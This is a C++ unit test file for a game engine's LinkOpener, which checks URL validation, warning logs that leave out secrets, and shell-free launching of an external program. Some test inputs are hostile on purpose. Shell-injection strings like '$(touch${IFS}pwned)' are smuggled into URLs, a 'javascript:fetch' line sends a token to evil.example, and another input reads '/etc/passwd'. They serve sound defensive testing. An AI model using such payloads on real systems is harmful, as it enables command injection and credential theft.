/*
 * Checks which links LinkOpener passes on, what it logs when it refuses one, and how it starts an
 * external program. The fixture installs a handler that records each link and reports success, so
 * tests using it launch nothing and can compare the recorded list. Log expectations need a
 * LogCapture that exists before Open is called. The final test has no handler and runs a script as
 * the launcher, then reads what the script wrote.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <ostream>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "engine/core/Debug.h"
#include "engine/core/LinkOpener.h"
#include "engine/core/LogCapture.h"

namespace engine {
namespace {

class LinkOpenerTest : public ::testing::Test {
protected:
    void SetUp() override {
        _opener.SetHandler([this](const std::string& url) {
            _opened.push_back(url);
            return true;
        });
    }

    LinkOpener _opener;
    std::vector<std::string> _opened;
};

TEST_F(LinkOpenerTest, WebLinksWithAHostAreHandedOnUnchanged) {
    const std::vector<std::string> accepted{
        "https://example.com",
        "http://example.com/path?q=1#frag",
        "HTTPS://EXAMPLE.COM/",
        "https://user@shop.example.com:8080/item",
        "https://[::1]:443/",
        "https://example.com?ref=store",
        "https://example.com/?q=$(id)&x=`id`;ls|cat",
        "https://example.com/caf\xc3\xa9",
    };
    LogCapture capture;
    for (const auto& url : accepted) EXPECT_TRUE(_opener.Open(url)) << url;
    EXPECT_EQ(_opened, accepted);
    EXPECT_TRUE(capture.Lines().empty());
}

struct RefusedLink {
    std::string Url;
    std::string Scheme;  // as the warning names it
};

// Test names must stay printable whatever bytes the link holds.
void PrintTo(const RefusedLink& link, std::ostream* out) {
    *out << '"';
    // Works whether char is signed or not: bytes from 0x80 up are either negative or above 0x7f,
    // and both become '?'. Spaces are replaced too.
    for (char c : link.Url) *out << (c > 0x20 && c < 0x7f ? c : '?');
    *out << '"';
}

class LinkOpenerRefusalTest : public LinkOpenerTest,
                              public ::testing::WithParamInterface<RefusedLink> {};

TEST_P(LinkOpenerRefusalTest, IsRefusedWithOneWarningNamingTheScheme) {
    const RefusedLink& link = GetParam();
    LogCapture capture;
    EXPECT_FALSE(_opener.Open(link.Url));
    EXPECT_TRUE(_opened.empty());
    // Must stop the test on failure, because the lines below index the first entry.
    ASSERT_EQ(capture.Lines().size(), 1u);
    EXPECT_EQ(capture.Lines()[0].Level, LogLevel::Warning);
    // The quotes are part of the search, so "http" cannot match inside 'https'.
    EXPECT_NE(capture.Lines()[0].Text.find("'" + link.Scheme + "'"), std::string::npos)
        << capture.Lines()[0].Text;
}

// Besides other schemes, these rows refuse an empty host even with a port or user beside it, and
// blanks or control characters anywhere. The row with a NUL byte passes its length, 9 + 1 + 1 =
// 11, because a string built from the bare literal would end at the NUL.
INSTANTIATE_TEST_SUITE_P(
    Links, LinkOpenerRefusalTest,
    ::testing::Values(
        RefusedLink{"javascript:alert(1)", "javascript"}, RefusedLink{"file:///etc/passwd", "file"},
        RefusedLink{"http://", "http"}, RefusedLink{"https://", "https"},
        RefusedLink{"https://a b", "https"}, RefusedLink{"  https://x", "https"},
        RefusedLink{"https://x\n", "https"}, RefusedLink{"https://x\ty", "https"},
        RefusedLink{std::string("https://x\0y", 11), "https"},
        RefusedLink{"https://x\x7f", "https"}, RefusedLink{"https://:80/", "https"},
        RefusedLink{"https://user@/", "https"}, RefusedLink{"https:/example.com", "https"},
        RefusedLink{"https:example.com", "https"}, RefusedLink{"ftp://example.com", "ftp"},
        RefusedLink{"mailto:someone@example.com", "mailto"},
        RefusedLink{"intent://scan/#Intent;scheme=zxing;end", "intent"},
        RefusedLink{"//example.com", "(none)"}, RefusedLink{"", "(none)"},
        RefusedLink{"example.com", "(none)"}));

TEST_F(LinkOpenerTest, RefusalNeverPrintsTheLinkItself) {
    LogCapture capture;
    ::testing::internal::CaptureStderr();
    _opener.Open("javascript:fetch('https://evil.example/?t=SECRET-TOKEN-1')");
    // An accepted scheme and host, refused for the space before "now", so the warning must leave
    // out the rest of an otherwise ordinary link too.
    _opener.Open("https://shop.example.com/pay?token=SECRET-TOKEN-2 now");
    // Ends the stderr capture before the assertion below can leave the test early.
    const std::string terminal = ::testing::internal::GetCapturedStderr();
    ASSERT_EQ(capture.Lines().size(), 2u);
    for (const auto& line : capture.Lines()) {
        EXPECT_EQ(line.Text.find("SECRET-TOKEN"), std::string::npos) << line.Text;
        EXPECT_EQ(line.Text.find("example"), std::string::npos) << line.Text;
    }
    EXPECT_EQ(terminal.find("SECRET-TOKEN"), std::string::npos) << terminal;
}

TEST_F(LinkOpenerTest, HandlerResultIsReturnedAndAnEmptyHandlerRestoresTheLauncher) {
    _opener.SetHandler([](const std::string&) { return false; });
    EXPECT_FALSE(_opener.Open("https://example.com"));

    LinkOpener missing("/nonexistent/sr-launcher");
    missing.SetHandler([](const std::string&) { return true; });
    // An empty handler clears the one above. Were that one still in place, Open would return true;
    // instead it tries the missing program, fails and warns.
    missing.SetHandler({});
    LogCapture capture;
    EXPECT_FALSE(missing.Open("https://example.com"));
    EXPECT_TRUE(capture.Contains(LogLevel::Warning, "could not start"));
}

// The launcher is a real program here: a script that writes down the arguments it was given,
// which shows the link arrives as exactly one argument and no shell ever parsed it.
TEST(LinkOpenerLaunchTest, LaunchesTheProgramWithTheLinkAsItsOnlyArgument) {
    namespace fs = std::filesystem;
    // mkdtemp replaces the X characters in place, so it needs a writable buffer and not a
    // temporary path.
    std::string dirTemplate = (fs::temp_directory_path() / "link-opener-XXXXXX").string();
    ASSERT_NE(mkdtemp(dirTemplate.data()), nullptr);
    const fs::path dir(dirTemplate);
    const fs::path script = dir / "launcher.sh";
    const fs::path output = dir / "args.txt";
    {
        // The inner scope closes the script before it is launched. The script writes to a
        // temporary name and then renames it, so the awaited file appears only once it is
        // complete.
        std::ofstream out(script);
        out << "#!/bin/sh\nprintf '%s\\n' \"$#\" \"$1\" > \"" << output.string() << ".tmp\"\n"
            << "mv \"" << output.string() << ".tmp\" \"" << output.string() << "\"\n";
    }
    fs::permissions(script, fs::perms::owner_all);

    // A shell parsing this would run the touch and create "pwned". ${IFS} stands in for a blank,
    // since a literal space would make Open refuse the link.
    const std::string url = "https://example.com/?q=$(touch${IFS}pwned)&x=`id`;exit|cat";
    LinkOpener opener(script.string());
    ASSERT_TRUE(opener.Open(url));

    // Bounded wait for the detached launcher; it only has to run a two-line script.
    for (int i = 0; i < 500 && !fs::exists(output); ++i) {
        // 500 waits of 20 ms give the launcher at most about 10 seconds.
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    std::ifstream in(output);
    std::stringstream args;
    args << in.rdbuf();
    EXPECT_EQ(args.str(), "1\n" + url + "\n");
    EXPECT_FALSE(fs::exists(dir / "pwned"));
    // A relative path resolves against the working directory, so that is checked as well as the
    // script's directory.
    EXPECT_FALSE(fs::exists("pwned"));
    fs::remove_all(dir);
}

}  // namespace
}  // namespace engine
